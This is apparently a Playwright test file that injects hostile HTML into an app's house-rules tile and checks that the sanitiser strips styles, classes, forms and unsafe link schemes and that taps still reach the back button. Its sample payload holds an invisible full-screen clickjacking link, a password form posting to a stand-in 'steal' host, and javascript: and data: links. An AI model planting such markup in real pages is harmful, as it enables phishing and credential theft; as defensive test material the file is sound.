/*
 * Shows the tile page with a description swapped for hostile markup and checks what arrives in the
 * DOM and where a tap lands. The swap happens in the start-up answer, so both journeys register
 * the route before they sign in and open the tile afterwards. The demo server is still asked; one
 * string of its answer changes on the way to the page.
 */
import { it } from 'node:test'
import assert from 'node:assert/strict'
import type { Page } from 'playwright-core'
import { accounts, checkA11y, journey, settled, signIn } from './harness'

// A tile text as a hostile or careless editor could send it: an invisible link over the whole
// screen, the app's own class and id names, a form asking for the password, links of every kind.
const HOSTILE_TEXT = [
  '<h2>Hausordnung</h2>',
  '<p><strong>Ruhezeiten</strong> <em>22–7 Uhr</em></p>',
  '<a href="https://outside.demo.test/trap" style="position:fixed;inset:0;width:100vw;height:100vh;z-index:99999;opacity:0;display:block">.</a>',
  '<p class="v-overlay v-overlay--active busy-overlay" id="app">Klassen</p>',
  '<form action="https://outside.demo.test/steal"><input name="password" placeholder="Passwort"><button>Senden</button></form>',
  '<p><a href="https://example.org/info">Web</a> <a href="mailto:info@example.org">Mail</a> <a href="tel:+41441234567">Tel</a>',
  ' <a href="javascript:alert(1)">Skript</a> <a href="data:text/html,x">Daten</a> <a href="ftp://example.org/x">FTP</a></p>',
].join('')

async function withHostileHouseRules(page: Page): Promise<void> {
  await page.route('**/api/apps/init-auth**', async (route) => {
    const response = await route.fetch()
    const answer = (await response.json()) as { app: { tiles: { id: number; contentable?: { translation?: { description?: string } } }[] } }
    const houseRules = answer.app.tiles.find((tile) => tile.id === 1)
    // An answer without tile 1 or without its translation passes unchanged; the journeys then fail
    // at their own checks, not here.
    if (houseRules?.contentable?.translation) houseRules.contentable.translation.description = HOSTILE_TEXT
    // Status and headers come from the fetched response, the body from the changed object.
    await route.fulfill({ response, json: answer })
  })
}

journey('server HTML', (demo) => {
  it('keeps a tile text from covering the app: a tap elsewhere stays in the app', async () => {
    const page = await demo.newPage()
    await withHostileHouseRules(page)
    await signIn(page, accounts.inhabitant)
    await page.goto('/tile/1')
    const body = page.locator('.html-tile .safe-html')
    await body.waitFor()
    await settled(page)

    // The formatting arrives through the tags; nothing carries its own style, class or id.
    assert.equal(await body.locator('h2').innerText(), 'Hausordnung')
    assert.equal(await body.locator('strong').innerText(), 'Ruhezeiten')
    // The selector looks at descendants only: the container itself has a class and is not counted.
    assert.equal(await body.locator('[style], [class], [id]').count(), 0)
    assert.equal(await body.locator('form, input, button').count(), 0)
    // Pairs follow document order. A link with a refused scheme keeps its text and loses its href,
    // so 'FTP' gives null. The first link keeps its https address; what it must lose is the style
    // that stretched it over the screen.
    assert.deepEqual(
      await body.locator('a').evaluateAll((links) => links.map((link) => [link.textContent, link.getAttribute('href')])),
      [
        ['.', 'https://outside.demo.test/trap'],
        ['Web', 'https://example.org/info'],
        ['Mail', 'mailto:info@example.org'],
        ['Tel', 'tel:+41441234567'],
        ['Skript', null],
        ['Daten', null],
        ['FTP', null],
      ],
    )

    // A tap on the back arrow of the app bar reaches the back arrow, not a link over it.
    let opened = 0
    // Registered before the tap: a link opening a new tab would leave this page's address alone
    // and show up only in this count.
    page.context().on('page', () => (opened += 1))
    const back = page.getByRole('button', { name: /zurück|back/i })
    const box = await back.boundingBox()
    assert.ok(box)
    // The centre of the button is tested: a box at x 10 with width 40 gives 30. An element with
    // opacity 0 is still found by elementFromPoint, so an invisible link over the button would
    // return its href here.
    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('a')?.getAttribute('href') ?? null, [box.x + box.width / 2, box.y + box.height / 2])
    assert.equal(hit, null)
    await back.click()
    await page.waitForURL((url) => url.pathname === '/')
    assert.equal(opened, 0)
    // The path '/' exists on a foreign site too, so the origin is compared as well.
    assert.equal(new URL(page.url()).origin, demo.baseUrl)
    await page.context().close()
  })

  it('passes axe with the hostile text shown', async () => {
    const page = await demo.newPage()
    await withHostileHouseRules(page)
    await signIn(page, accounts.inhabitant)
    await page.goto('/tile/1')
    // Waits for a heading inside the text, so that axe does not run before the description is
    // drawn.
    await page.locator('.html-tile .safe-html h2').waitFor()
    await settled(page)
    await checkA11y(page, 'house rules with a hostile text')
  })
})
